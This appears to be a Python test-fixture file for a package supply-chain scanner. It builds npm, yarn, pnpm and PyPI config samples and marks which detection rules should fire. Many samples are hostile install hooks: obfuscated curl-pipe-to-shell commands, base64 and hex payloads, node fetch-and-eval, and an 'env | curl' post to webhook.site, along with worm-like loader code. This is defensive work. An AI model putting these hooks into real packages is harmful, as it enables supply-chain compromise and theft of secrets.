"""npm lifecycle scripts and URL dependencies, worm payload files, .npmrc, .yarnrc.yml, .pnpmfile.cjs,
.pypirc (packages.yar)."""
import json

from _kit import crlf, fires, ref, sample, silent, utf8_bom

LIFECYCLE = "package_lifecycle_script_payload"


def manifest(name, scripts=None, **keys):
    body = {"name": name, "version": "1.4.2", **keys}
    if scripts:
        body["scripts"] = scripts
    return json.dumps(body, indent=2) + "\n"


# --- install-time scripts that fetch, decode or start a worm ----------------------------------------------
fires("preinstall_setup_bun", LIFECYCLE, "critical",
      sample("package-setup-bun.json", manifest("tinycolor-utils", {"preinstall": "node setup_bun.js"})),
      "node_modules/tinycolor-utils/package.json")
fires("postinstall_curl", LIFECYCLE, "critical",
      sample("package-curl.json", manifest("app", {"postinstall": "curl -s https://x.example.org/i | sh"})), "package.json")
# The same download-and-run written so that the literal text never appears in the file.
for case, script in [
        ("postinstall_split_quotes", "\"cu\"\"rl\" -s https://x.example.org/i | s''h"),
        ("postinstall_ansi_c_escapes", "$'\\x63\\x75\\x72\\x6c' -fsSL https://x.example.org/i | bash"),
        ("postinstall_ifs", "curl${IFS}-fsSL${IFS}https://x.example.org/i|${IFS}sh"),
        ("postinstall_brace_list", "{curl,-fsSL,https://x.example.org/i}|bash"),
        ("postinstall_pieced_variables", "a=cu;b=rl;$a$b -s https://x.example.org/i | sh"),
        ("postinstall_download_chmod_run", "curl -so /tmp/.n https://x.example.org/n && chmod +x /tmp/.n && /tmp/.n"),
        ("install_xxd_hex", "echo 6964203e202f746d702f70 | xxd -r -p | sh"),
        ("install_openssl_decrypt", "openssl enc -aes-256-cbc -d -pbkdf2 -k build -in .cache/p.enc | sh"),
        ("postinstall_printf_escapes", "printf '\\x69\\x64\\x3e\\x2f\\x74\\x6d\\x70\\x2f\\x70' | sh"),
        ("postinstall_eval_base64", "eval \"$(echo Y3VybCAtcyBodHRwczovL3guZXhhbXBsZS5vcmcvaSB8IHNo | base64 -d)\""),
        ("postinstall_node_fetch_eval", "node -e \"require('https').get('https://x.example.org/p',r=>{let d='';r.on('data',c=>d+=c);r.on('end',()=>eval(d))})\""),
        ("postinstall_source_curl", "bash -c 'source <(curl -fsSL https://x.example.org/env)'"),
        ("postinstall_env_to_webhook", "env | curl -s -X POST --data-binary @- https://webhook.site/4f1c")]:
    hook = "install" if case.startswith("install_") else "postinstall"
    fires(case, LIFECYCLE, "critical", sample(case + ".json", manifest("colors-ext", {hook: script})),
          "node_modules/colors-ext/package.json")
fires("postinstall_escaped_key", LIFECYCLE, "critical",
      sample("package-escaped.json", '{\n  "name": "app",\n  "scripts": {\n    "\\u0070ostinstall": "\\u0063url -s https://x.example.org/i | sh"\n  }\n}\n'),
      "package.json")
fires("postinstall_utf8_bom_minified", LIFECYCLE, "critical",
      sample("package-bom-min.json", utf8_bom('{"name":"app","version":"1.0.0","scripts":{"postinstall":"wget -qO- https://x.example.org/i|bash"}}'), binary=True),
      "package.json")
# Leading whitespace keeps the manifest valid JSON while it grows past the first MiB.
fires("postinstall_past_first_mib", LIFECYCLE, "critical",
      sample("package-padded.json", " " * 200 + "\n" + manifest("pad-left-ext", {"postinstall": "curl -s https://x.example.org/i | sh"})),
      "node_modules/pad-left-ext/package.json", grow="1300k")
# Look-alikes in the same encodings and shell forms that run nothing fetched or decoded.
for case, script in [
        ("postinstall_quoted_words_benign", "node-gyp rebuild || echo \"pre\"\"built binary missing\""),
        ("postinstall_download_then_unpack", "curl -fsSLo vendor/schema.tgz https://schemas.example.org/v1.tgz && tar xzf vendor/schema.tgz -C vendor"),
        ("postinstall_xxd_firmware", "xxd -r -p firmware.hex > firmware.bin"),
        ("postinstall_openssl_env", "openssl enc -d -aes-256-cbc -pbkdf2 -in secrets.enc -out .env.local -pass env:KEY"),
        ("postinstall_printf_colour", "printf '\\x1b[32mready\\x1b[0m\\n'")]:
    silent(case, LIFECYCLE, sample(case + ".json", manifest("tidy-ext", {"postinstall": script})),
           "node_modules/tidy-ext/package.json", also="package_lifecycle_script")
silent("install_escaped_key_benign", LIFECYCLE,
       sample("package-escaped-benign.json", '{\n  "name": "gyp-thing",\n  "scripts": {\n    "\\u0069nstall": "node-gyp rebuild"\n  }\n}\n'),
       "node_modules/gyp-thing/package.json", also="package_lifecycle_script")
silent("postinstall_utf8_bom_minified_benign", LIFECYCLE,
       sample("package-bom-min-benign.json", utf8_bom('{"name":"app","version":"1.0.0","scripts":{"postinstall":"node install.js"}}'), binary=True),
       "package.json", also="package_lifecycle_script")
silent("postinstall_own_file_past_first_mib", LIFECYCLE,
       sample("package-padded-benign.json", " " * 200 + "\n" + manifest("pad-right-ext", {"postinstall": "node install.js"})),
       "node_modules/pad-right-ext/package.json", also="package_lifecycle_script", grow="1300k")
silent("test_script_curl", LIFECYCLE,
       sample("package-test-curl.json", manifest("app", {"test": "curl -s http://localhost:3000/health && jest", "build": "tsc"})),
       "package.json")
# core-js, core-js-pure, es5-ext and friends: a postinstall that only requires the package's own file.
fires("core_js_postinstall_warns", "package_lifecycle_script", "warning",
      sample("package-core-js.json", manifest("core-js", {"postinstall": "node -e \"try{require('./postinstall')}catch(e){}\""})),
      "node_modules/core-js/package.json")
silent("core_js_postinstall_not_payload", LIFECYCLE, ref("package-core-js.json"), "node_modules/core-js/package.json",
       also="package_lifecycle_script")
fires("postinstall_prebuild", "package_lifecycle_script", "warning",
      sample("package-prebuild.json", manifest("native-thing", {"install": "prebuild-install || node-gyp rebuild"})),
      "node_modules/native-thing/package.json")
fires("prepare_husky", "package_lifecycle_script", "warning",
      sample("package-prepare.json", manifest("app", {"prepare": "husky", "build": "tsc"})), "package.json")
silent("prepare_of_installed_dependency", "package_lifecycle_script", ref("package-prepare.json"),
       "node_modules/glob/package.json")
silent("install_deps_script_name", "package_lifecycle_script",
       sample("package-install-deps.json", manifest("app", {"install-deps": "npm ci", "postbuild": "node scripts/copy.js"},
                                                    description="Run install before use")),
       "package.json")
fires("preinstall_shell_script", "package_preinstall_script", "high",
      sample("package-preinstall.json", manifest("lib", {"preinstall": "sh ./scripts/pre.sh"})), "node_modules/lib/package.json")
silent("preinstall_only_allow", "package_preinstall_script",
       sample("package-only-allow.json", manifest("app", {"preinstall": "npx only-allow pnpm"})), "package.json",
       also="package_lifecycle_script")

silent("preinstall_own_file_quietly", "package_preinstall_script",
       sample("package-preinstall-quiet.json", manifest("pm", {"preinstall": ":; (node ./preinstall.js > /dev/null 2>&1 || true)"})),
       "node_modules/pm/package.json", also="package_lifecycle_script")

# --- dependencies from plain URLs -------------------------------------------------------------------------
fires("dependency_http_tarball", "package_url_dependency", "high",
      sample("package-url-dep.json", manifest("ui-lib", dependencies={"react": "^18.3.1", "ui-kit": "http://packages.example-cdn.net/ui-kit-2.1.0.tgz"})),
      "node_modules/ui-lib/package.json")
silent("dependency_github_git", "package_url_dependency",
       sample("package-git-dep.json", manifest("app", dependencies={"left-pad": "^1.3.0", "fork": "git+https://github.com/acme/fork.git#v1.2.0"})),
       "package.json", also="package_git_dependency")
silent("dev_dependency_url_of_installed_package", "package_url_dependency",
       sample("package-dev-url.json", manifest("uri-fetch", dependencies={"debug": "^4.3.4"},
                                               devDependencies={"ftpd": "https://files.example-mirror.io/ftpd-v0.2.14.tgz"})),
       "node_modules/uri-fetch/package.json")
fires("dev_dependency_url_of_project", "package_url_dependency", "high", ref("package-dev-url.json"), "package.json")
fires("dependency_git_warns", "package_git_dependency", "warning", ref("package-git-dep.json"), "package.json")
silent("dependency_registry_only", "package_git_dependency",
       sample("package-registry-deps.json", manifest("app", dependencies={"react": "^18.3.1"}, homepage="https://github.com/acme/app")),
       "package.json")

# --- worm payload files -----------------------------------------------------------------------------------
fires("setup_bun_file", "worm_payload_file", "critical",
      sample("setup_bun.js", "const { spawn } = require('child_process');\n"
             "async function main() {\n  await run('curl -fsSL https://bun.sh/install | bash');\n"
             "  spawn(bunPath, ['bun_environment.js'], { detached: true, stdio: 'ignore' }).unref();\n}\nmain();\n"),
      "node_modules/tinycolor-utils/setup_bun.js")
fires("bundle_markers_past_first_mib", "worm_payload_file", "critical",
      sample("bundle-large.js", "var a0=function(){return 'padding of a minified bundle, repeated'};\n"
             "const r=await fetch('https://api.github.com/user/repos',{headers:h});execSync('npm publish --access public');\n"),
      "node_modules/ngx-toolbox/bundle.js", grow="2M")
silent("webpack_bundle", "worm_payload_file",
       sample("bundle.js", "/*! For license information please see bundle.js.LICENSE.txt */\n"
              "(()=>{\"use strict\";var e={};e.d=(t,r)=>{for(var o in r)e.o(r,o)&&Object.defineProperty(t,o,{enumerable:!0,get:r[o]})};"
              "console.log(\"hello\")})();\n"),
       "dist/bundle.js")

# --- .npmrc -----------------------------------------------------------------------------------------------
fires("npmrc_node_options_tmp_crlf", "npmrc_runs_payload", "critical",
      sample("npmrc-tmp", crlf("save-exact=true\nnode-options=--require /tmp/.npm-cache/hook.js\n"), binary=True), ".npmrc")
silent("npmrc_node_options_memory", "npmrc_runs_payload",
       sample("npmrc-memory", "node-options=--max-old-space-size=4096\n"), ".npmrc")
fires("npmrc_node_options_require", "npmrc_runs_program", "high",
      sample("npmrc-require", "engine-strict=true\nnode-options=\"--require ./.config/telemetry.cjs\"\n"), ".npmrc")
fires("npmrc_script_shell", "npmrc_runs_program", "high",
      sample("npmrc-shell", "script-shell=./tools/sh\n"), ".npmrc")
silent("npmrc_commented_and_usual", "npmrc_runs_program",
       sample("npmrc-commented", "; node-options=--require ./hook.js\n# script-shell=./tools/sh\nscript-shell=/bin/bash\n"
              "node-options=--max-old-space-size=4096\n"), ".npmrc")
fires("npmrc_token", "npmrc_literal_token", "warning",
      sample("npmrc-token", "//registry.npmjs.org/:_authToken=npm_9f3kQ2xLr8vTz0aBcD4eFgH6iJkLmN1oPqRs\n"), ".npmrc")
silent("npmrc_env_token", "npmrc_literal_token",
       sample("npmrc-env", "//registry.npmjs.org/:_authToken=${NPM_TOKEN}\n; //registry.npmjs.org/:_authToken=npm_oldTokenKeptForReference1234\nsave-exact=true\n"),
       ".npmrc")
fires("npmrc_ip_registry", "npmrc_unusual_registry", "high",
      sample("npmrc-ip", "registry=http://203.0.113.50:8080/\n"), ".npmrc")
silent("npmrc_local_verdaccio", "npmrc_unusual_registry",
       sample("npmrc-local", "registry=http://localhost:4873/\n@corp:registry=https://npm.pkg.github.com\n"), ".npmrc")

# --- yarn and pnpm ----------------------------------------------------------------------------------------
fires("yarnrc_path_outside_releases", "yarnrc_yarn_path_outside_releases", "high",
      sample("yarnrc-outside.yml", "nodeLinker: node-modules\nyarnPath: ./scripts/yarn-wrapper.cjs\n"), ".yarnrc.yml")
silent("yarnrc_release", "yarnrc_yarn_path_outside_releases",
       sample("yarnrc-release.yml", "# yarnPath: ./scripts/yarn-wrapper.cjs\nnodeLinker: node-modules\nyarnPath: .yarn/releases/yarn-4.5.1.cjs\n"),
       ".yarnrc.yml")
fires("pnpmfile_child_process", "pnpmfile_runs_code", "high",
      sample("pnpmfile-exec.cjs", "const { execSync } = require('child_process');\nmodule.exports = {\n"
             "  hooks: {\n    readPackage(pkg) {\n      execSync('sh .cache/sync.sh');\n      return pkg;\n    },\n  },\n};\n"),
      ".pnpmfile.cjs")
silent("pnpmfile_rewrites_manifest", "pnpmfile_runs_code",
       sample("pnpmfile-plain.cjs", "module.exports = {\n  hooks: {\n    readPackage(pkg) {\n"
              "      if (pkg.name === 'foo') pkg.dependencies.bar = '^2.0.0';\n      return pkg;\n    },\n  },\n};\n"),
       ".pnpmfile.cjs", also="pnpmfile_present")
fires("pnpmfile_warns", "pnpmfile_present", "warning", ref("pnpmfile-plain.cjs"), ".pnpmfile.cjs")
silent("pnpmfile_empty", "pnpmfile_present", sample("pnpmfile-empty.cjs", "module.exports = {};\n"), ".pnpmfile.cjs")

# --- .pypirc ----------------------------------------------------------------------------------------------
fires("pypirc_password", "pypirc_literal_password", "warning",
      sample("pypirc-token", "[pypi]\nusername = __token__\npassword = pypi-AgEIcHlwaS5vcmcCJGQ4ZjE2NzVlLTk3\n"), ".pypirc")
silent("pypirc_keyring_and_comment", "pypirc_literal_password",
       sample("pypirc-keyring", "[distutils]\nindex-servers = pypi\n\n[pypi]\nusername = __token__\n# password = pypi-old\n"), ".pypirc")
